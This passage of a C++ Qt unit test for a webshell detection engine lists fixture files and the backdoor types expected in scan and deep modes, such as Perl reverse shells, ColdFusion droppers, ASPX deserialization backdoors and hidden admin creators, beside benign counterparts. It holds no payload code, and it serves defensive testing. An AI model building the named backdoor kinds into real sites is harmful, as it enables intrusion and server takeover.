        {"site/benign_r4_getref_dispatch.asp", "-", "-"},
        // ASP.NET: request body to a request-named file, formatters, script-enabled XSLT,
        // a process by reflection; each beside a page using the same classes safely
        {"site/ashx_r4_body_writer.ashx", "b:ASPUploadBackdoor", "b:ASPUploadBackdoor"},
        {"site/benign_r4_body_store.ashx", "-", "-"},
        {"site/aspx_r4_deserialize.aspx", "b:ASPXDeserializeBackdoor", "b:ASPXDeserializeBackdoor"},
        {"site/benign_r4_state_cache.aspx", "-", "-"},
        {"site/benign_r4_viewstate_store.aspx", "-", "-"},
        {"site/aspx_r4_xslt.aspx", "b:ASPXsltScript", "b:ASPXsltScript"},
        {"site/benign_r4_xslt_report.aspx", "-", "-"},
        {"site/aspx_r4_reflect_process.aspx", "b:ASPXProcessShell", "b:ASPXProcessShell"},
        {"site/benign_r4_plugin_start.aspx", "-", "-"},
        // Perl and CGI
        {"site/perl_query_parser.cgi", "b:PerlCmdShell", "b:PerlCmdShell"},
        {"site/perl_param_backtick.pl", "b:PerlCmdShell", "b:PerlCmdShell"},
        {"site/perl_eval_sub.pl", "b:PerlEvalBackdoor", "b:PerlEvalBackdoor"},
        {"site/perl_reverse_shell.pl", "b:PerlReverseShell", "b:PerlReverseShell"},
        {"site/perl_file_manager.cgi", "b:PerlFileManager", "b:PerlFileManager"},
        {"site/perl_upload_writer.cgi", "b:PerlUploadBackdoor", "b:PerlUploadBackdoor"},
        // a list-form pipe through sh -c runs a command line; a fixed program's argument list does not
        {"site/perl_r4_shell_list.cgi", "b:PerlCmdShell", "b:PerlCmdShell"},
        {"site/benign_r4_file_type.cgi", "-", "-"},
        {"site/benign_form_mailer.cgi", "-", "-"},
        {"site/benign_perl_daemon.pl", "-", "-"},
        {"site/benign_r3_image_tools.php", "-", "-"},
        {"enc/perl_encoded_eval.pl", "b:PerlEncodedPayload", "b:PerlCmdShell"},
        // ColdFusion
        {"site/cfm_execute.cfm", "b:CFMCmdShell", "b:CFMCmdShell"},
        {"site/cfm_runtime.cfm", "b:CFMCmdShell", "b:CFMCmdShell"},
        {"site/cfm_sql.cfm", "b:CFMSqlShell", "b:CFMSqlShell"},
        {"site/cfm_upload.cfm", "b:CFMUploadBackdoor", "b:CFMUploadBackdoor"},
        {"site/cfm_eval.cfm", "b:CFMEvalBackdoor", "b:CFMEvalBackdoor"},
        {"site/cfm_file_manager.cfm", "b:CFMFileManager", "b:CFMFileManager"},
        // remote component methods writing where the caller says, cfhttp droppers
        {"site/cfm_r4_remote_upload.cfc", "b:CFMUploadBackdoor", "b:CFMUploadBackdoor"},
        {"site/cfm_r4_remote_write_script.cfc", "b:CFMUploadBackdoor", "b:CFMUploadBackdoor"},
        {"site/benign_r4_remote_notes.cfc", "-", "-"},
        {"site/cfm_r4_http_dropper.cfm", "b:CFMRemoteDropper", "b:CFMRemoteDropper"},
        {"site/cfm_r5_remote_evaluate.cfc", "b:CFMEvalBackdoor", "b:CFMEvalBackdoor"},
        {"site/aspx_r5_state_deserialize.ashx", "b:ASPXDeserializeBackdoor", "b:ASPXDeserializeBackdoor"},
        {"site/aspx_r5_xaml.aspx", "b:ASPXProcessShell", "b:ASPXProcessShell"},
        {"site/aspx_r5_encoded_type.aspx", "b:ASPXProcessShell", "b:ASPXProcessShell"},
        {"site/benign_r5_pool_recycle.aspx", "-", "-"},
        {"site/benign_r5_admin_actions.php", "-", "-"},
        {"site/aspx_r5_upload_root.aspx", "s:ASPXUploader", "s:ASPXUploader"},
        {"site/jsp_r5_upload_root.jsp", "s:JSPUploader", "s:JSPUploader"},
        {"site/cfm_r5_upload_here.cfm", "s:CFMUploader", "s:CFMUploader"},
        {"site/benign_r5_avatar_upload.aspx", "-", "-"},
        {"site/benign_r5_report_upload.jsp", "-", "-"},
        {"site/benign_r5_logo_upload.cfm", "-", "-"},
        {"site/perl_r5_shell_pipe.cgi", "b:PerlCmdShell", "b:PerlCmdShell"},
        {"site/benign_r5_sign_message.cgi", "-", "-"},
        {"site/benign_r6_thumbnail.php", "-", "-"},
        {"site/asp_r6_remote_loader.asp", "b:ASPRemoteLoader", "b:ASPRemoteLoader"},
        {"site/aspx_r6_remote_assembly.aspx", "b:ASPXRemoteLoader", "b:ASPXRemoteLoader"},
        {"site/cfm_r6_remote_loader.cfm", "b:CFMRemoteLoader", "b:CFMRemoteLoader"},
        {"site/benign_r6_news_box.asp", "-", "-"},
        {"site/benign_r6_mirror.aspx", "-", "-"},
        {"site/benign_r6_rates.cfm", "-", "-"},
        {"site/php_r6_hidden_admin.php", "b:PHPAdminCreator", "b:PHPAdminCreator"},
        {"site/benign_r6_editor_on_activation.php", "-", "-"},
        {"site/benign_r4_feed_cache.cfm", "-", "-"},
        {"site/benign_query.cfm", "-", "-"},
        // decoders the scripts bring along, payloads cut off, scripts carried in another language
        {"enc/own_decoder_shift.php", "-", "b:PHPCommandShell"},
        {"enc/own_decoder_xor.php", "b:PHPObfuscatedName", "b:PHPCommandShell"},
        // the ASP normaliser undoes unescape() already in scan
        {"enc/unescape_execute.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"mixed/php_page_with_asp_block.php", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"mixed/php_page_with_jsp_block.php", "b:JSPCmdShell", "b:JSPCmdShell"},
        {"enc/cut_off_payload.php", "b:PHPEncodedPayload", "b:PHPCommandShell"},
        {"enc/perl_in_php.php", "-", "b:PerlReverseShell"},
        {"enc/strtr_alphabet.php", "-", "b:PHPCommandShell"},
        // encoded variants: the surface is enough for scan, decoding finds the payload
        {"enc/eval_gzinflate.php", "b:PHPEncodedPayload", "b:PHPCommandShell"},
        {"enc/eval_gzuncompress.php", "b:PHPEncodedPayload", "b:PHPCommandShell"},
        {"enc/escaped_literal.php", "b:PHPObfuscatedName", "b:PHPCommandShell"},
        {"enc/hidden_base64.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"enc/hidden_hex.php", "-", "b:PHPCommandShell"},
        {"enc/three_layers.php", "-", "b:PHPCommandShell"},
        // the same words in harmless use
        {"site/benign_php_words.php", "-", "-"},
        {"site/benign_upload.php", "-", "-"},
        {"site/benign_image_data.php", "-", "-"},
        {"site/benign_cli_tool.php", "-", "-"},
        {"site/benign_script.js", "-", "-"},
        {"site/benign_page.jsp", "-", "-"},
        {"site/benign_page.asp", "-", "-"},
        {"site/benign_page.aspx", "-", "-"},
        {"empty/empty.php", "-", "-"},
    };
    // Each case becomes one row named by its path, so a failure report names the file directly.
    for (const Case& c : cases)
        QTest::newRow(c.file) << QString(c.file) << QString(c.scan) << QString(c.deep);
}

void TestZvDetection::detection()
{
    QFETCH(QString, file);
    QFETCH(QString, inScan);
    QFETCH(QString, inDeep);
    // Turns a stored result back into the row's notation: "-" when the file has no row, otherwise
    // the table letter, a colon and the type, such as "b:PHPEvalBackdoor".
    auto describe = [](const QHash<QString, Found>& found, const QString& file) {
        if (!found.contains(file))
            return QString("-");
        const Found f = found.value(file);
        return QString(QChar(f.table)) + ":" + f.type;
    };
    // Scan is compared first, so when both modes differ only the scan mismatch is reported for
    // that row.
    QCOMPARE(describe(m_scan, file), inScan);
    QCOMPARE(describe(m_deep, file), inDeep);
}

void TestZvDetection::descriptionsFollowTheFrontEndFormat()
{
    // Older front ends took the type with this expression after removing the suspect marker; the
    // engine's descriptions read the same both ways.
    const QRegularExpression typeExpr(QRegularExpression::anchoredPattern(
        QStringLiteral("(疑似)?((.+)\\s)?((ASP|JSP|PHP)?([^-]+))\\-(.+)$")));
    // Guards against the loop passing with nothing to check when neither run produced a row.
    QVERIFY(!m_descriptions.isEmpty());
    for (const QByteArray& d : m_descriptions) {
        QString text = QString::fromUtf8(d);
        // Decoding and re-encoding must give back the same bytes, which holds only when the
        // description is valid UTF-8.
        QVERIFY2(QString::fromUtf8(d).toUtf8() == d, d.constData());
        // The marker is removed before matching, as the comment above describes older front ends
        // doing.
        text.remove(QString::fromUtf8(Description::kSuspectMarker));
        // The anchored pattern must cover the whole description. Group 4 is the type before the
        // first hyphen that the rest can follow, after any leading text and whitespace. Group 5 is
        // an optional ASP, JSP or PHP prefix of that type.
        const auto m = typeExpr.match(text);
        QVERIFY2(m.hasMatch(), d.constData());
        // The type the front-end expression extracts must equal what the test support's typeOf
        // reads, so both readings agree on every description.
        QCOMPARE(m.captured(4), typeOf(d));
        // PHP, JSP or ASP (which the expression splits off), Perl or CFM
        const QString type = m.captured(4);
        // When group 5 matched, its length is 3. Otherwise the type must begin with Perl or CFM.
        // ASPX types count as ASP, because group 5 takes the first three letters, so
        // "ASPXProcessShell" gives "ASP".
        QVERIFY2(m.captured(5).size() == 3 || type.startsWith("Perl") || type.startsWith("CFM"),
                 d.constData());
    }
}

// Builds main on QCoreApplication, so the test runs without a display.
QTEST_GUILESS_MAIN(TestZvDetection)
#include "tst_zv_detection.moc"
